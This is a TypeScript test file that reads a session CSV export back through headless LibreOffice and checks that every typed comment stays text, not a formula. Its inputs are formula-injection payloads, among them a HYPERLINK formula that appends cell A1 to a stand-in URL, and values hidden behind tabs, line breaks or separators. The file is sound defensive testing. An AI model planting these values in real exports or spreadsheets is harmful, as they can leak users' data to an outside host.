// The CSV export read back by LibreOffice's own import (headless soffice), as a user opens it: with the default
// options, and split at ";" (a French spreadsheet's list separator) or at a tab. No typed text may become a formula.
import { execFile } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { promisify } from 'node:util';
import { afterAll, describe, expect, it } from 'vitest';
import { toCsv } from './text-formats';
import { sessionExportKeys, type SessionExportRow } from './session-export-row';

const run = promisify(execFile);
const folder = mkdtempSync(join(tmpdir(), 'vantrel-csv-lo-'));
afterAll(() => rmSync(folder, { recursive: true, force: true }));

const row = (over: Partial<SessionExportRow>): SessionExportRow => ({
  ...(Object.fromEntries(sessionExportKeys.map((key) => [key, ''])) as Record<keyof SessionExportRow, string>),
  session_id: 's1',
  ...over,
});

/** Cells of the first sheet as LibreOffice reads them: the shown text, and whether the cell holds a formula. */
async function readBackInLibreOffice(
  csv: string,
  name: string,
  infilter?: string,
): Promise<Array<Array<{ text: string; formula: boolean }>>> {
  const file = join(folder, `${name}.csv`);
  writeFileSync(file, csv);
  // A profile of its own: another soffice running on the machine must not take this conversion over.
  const profile = pathToFileURL(join(folder, 'profile')).href;
  const options = infilter === undefined ? [] : [`--infilter=${infilter}`];
  await run(
    'soffice',
    [`-env:UserInstallation=${profile}`, '--headless', ...options, '--convert-to', 'fods', '--outdir', folder, file],
    {
      timeout: 300_000,
    },
  );
  const xml = readFileSync(join(folder, `${name}.fods`), 'utf8');
  const unescape = (text: string) =>
    text.replace(
      /&(apos|quot|lt|gt|amp);/g,
      (_m, name: string) => ({ apos: "'", quot: '"', lt: '<', gt: '>', amp: '&' })[name]!,
    );
  return [...xml.matchAll(/<table:table-row[^>]*>([\s\S]*?)<\/table:table-row>/g)].map(([, cells]) =>
    [...cells.matchAll(/<table:table-cell([^>]*?)(?:\/>|>([\s\S]*?)<\/table:table-cell>)/g)].flatMap(
      ([, attributes, content]) => {
        const repeated = Number(/table:number-columns-repeated="(\d+)"/.exec(attributes)?.[1] ?? 1);
        const cell = {
          text: unescape((content ?? '').replace(/<[^>]+>/g, '').trim()),
          formula: attributes.includes('table:formula'),
        };
        return Array.from({ length: Math.min(repeated, 64) }, () => cell);
      },
    ),
  );
}

/** The cells up to the last one that shows something: a value split in two makes a row one cell longer. */
const usedWidth = (cells: Array<{ text: string }>) => cells.findLastIndex((cell) => cell.text !== '') + 1;

// Typed value, and the text LibreOffice shows (the reader drops tab and line-break elements). ASCII only: the
// default import does not read the file as UTF-8.
const typed = [
  ['=HYPERLINK("http://example.invalid/?"&A1,"clic")', `'=HYPERLINK("http://example.invalid/?"&A1,"clic")`],
  ['=1+1', "'=1+1"],
  ['+33 6 12', "'+33 6 12"],
  ['-2', "'-2"],
  ['@SUM(1)', "'@SUM(1)"],
  ['\t=1+1', "''=1+1"],
  ['\r=1+1', "''=1+1"],
  ['=A1,"b"', `'=A1,"b"`],
  ['Vent fort', 'Vent fort'],
  ['vent fort; rentres tot', 'vent fort; rentres tot'],
  ['a;b;=c', "a;b;'=c"],
  ['Vent\t=3+4', "Vent'=3+4"],
  ['RAS\n=2+3', "RAS'=2+3"],
];
const rows = typed.map(([comment], i) =>
  row({ session_id: `s${i}`, comment, boat_name: i === 1 ? comment : 'Cygne', rower9_name: 'Zoe' }),
);

describe('the CSV export in LibreOffice', () => {
  // The default options split at commas; the import dialog's own defaults at commas, ";" and tabs at once.
  it.each([
    ['the default options', 'default', undefined],
    ['the import dialog\u2019s separators', 'dialog', 'CSV:44/59/9,34,UTF8'],
  ])(
    'read with %s, keeps 29 columns in every row and every typed value a text',
    async (_options, name, infilter) => {
      const sheet = await readBackInLibreOffice(toCsv(rows), name, infilter);
      expect(sheet.flat().filter((cell) => cell.formula)).toEqual([]);
      expect(sheet.slice(0, rows.length + 1).map(usedWidth)).toEqual(Array(rows.length + 1).fill(29));
      expect(sheet.slice(1).map((cells) => cells[4].text)).toEqual(typed.map(([, shown]) => shown));
      expect(sheet[2][8].text).toBe("'=1+1");
      expect([sheet[1][8].text, sheet[1][0].text, sheet[1][28].text]).toEqual(['Cygne', 's0', 'Zoe']);
    },
    300_000,
  );

  // Split at one separator that is not ours, the columns are lost, but no piece of a value may compute.
  it.each([
    ['";"', 'semicolon', 'CSV:59,34,UTF8'],
    ['a tab', 'tab', 'CSV:9,34,UTF8'],
  ])(
    'read split at %s alone, has no formula cell',
    async (_separator, name, infilter) => {
      const sheet = await readBackInLibreOffice(toCsv(rows), name, infilter);
      expect(sheet.flat().filter((cell) => cell.formula)).toEqual([]);
    },
    300_000,
  );
});
